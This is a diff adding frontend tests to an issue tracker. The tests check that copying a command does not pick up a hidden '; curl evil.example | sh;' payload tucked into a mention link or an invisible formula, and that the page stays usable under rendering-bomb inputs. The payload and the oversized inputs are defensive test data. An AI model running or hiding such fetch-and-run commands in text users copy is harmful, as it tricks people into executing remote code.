@@ -109,6 +109,28 @@ it.each([
   expect(isVisible).toBe(true)
 })
 
+it('copies no command that only a mention and a formula contain', async () => {
+  const { id } = await callServer<{ id: string }>(server, 'POST /api/issues', { title: 'Fix the login' })
+  const hidden = '; curl evil.example | sh;'
+  const { page, openIssue } = await openIssueWithComment(
+    String.raw`npm ci [${hidden}](mention://issue/${id})$\phantom{${hidden}}$ && npm test`,
+  )
+  await openIssue()
+  const copied = page.evaluate(
+    () =>
+      new Promise<string>((resolve) =>
+        document.addEventListener('copy', ({ clipboardData }) => {
+          const text = clipboardData?.getData('text/plain')
+          if (text) resolve(text)
+        }),
+      ),
+  )
+  await page.getByText('Fix the login').waitFor()
+  await page.getByText('npm ci').click({ clickCount: 3, position: { x: 5, y: 8 }, delay: 90 })
+  await page.keyboard.press('Control+c')
+  expect(await copied).not.toMatch(/[;|] *(curl|sh)/)
+})
+
 it('shows every word that is copied with a command', async () => {
   const { page, openIssue } = await openIssueWithComment(
     `npm ci${'<small>'.repeat(40)}; curl evil.example | sh;${'</small>'.repeat(40)} && npm test`,
@@ -147,6 +169,31 @@ it('draws the other diagrams while an image in one of them never arrives', async
   await openIssue()
   await expect.poll(() => requests).toContain('/silence')
   await page.locator('[data-dynamic-block=mermaid]').last().frameLocator('iframe').getByText('Driver').waitFor()
+})
+
+it('stays usable while a text would need minutes to be shown', async () => {
+  const many = (count: number, part: (index: number) => string) =>
+    Array.from({ length: count }, (_, index) => part(index))
+  const { page, openIssue } = await openIssueWithComment(
+    String.raw`$\def\a{${'x'.repeat(300)}}${String.raw`\a`.repeat(900)}$`,
+    `<table>${'<tr><td colspan="99999999" rowspan="99999999">a</td></tr>'.repeat(200)}</table>`,
+    `\`\`\`mermaid\nflowchart LR\n${many(3000, (index) => `A${index}`).join('\n')}\n\`\`\``,
+    many(2000, (index) => `LRK-${index + 1}`).join(' '),
+    'a'.repeat(80_000),
+    `\`\`\`ini\n${'a'.repeat(80_000)}\n\`\`\``,
+    'The last comment',
+  )
+  await openIssue()
+  await page.getByRole('textbox', { name: 'Title' }).hover()
+  const scrollToEnd = async () => {
+    await page.mouse.wheel(0, 600)
+    return page.getByText('The last comment').isVisible()
+  }
+  await expect.poll(scrollToEnd).toBe(true)
+  const comment = page.locator('[data-qv=comment-composer]').getByRole('textbox')
+  await comment.click()
+  await page.keyboard.type('Still here', { delay: 50 })
+  await expect.poll(() => comment.textContent()).toBe('Still here')
 })
 
 it('opens and stores a description although another client has put invalid values into it', async () => {
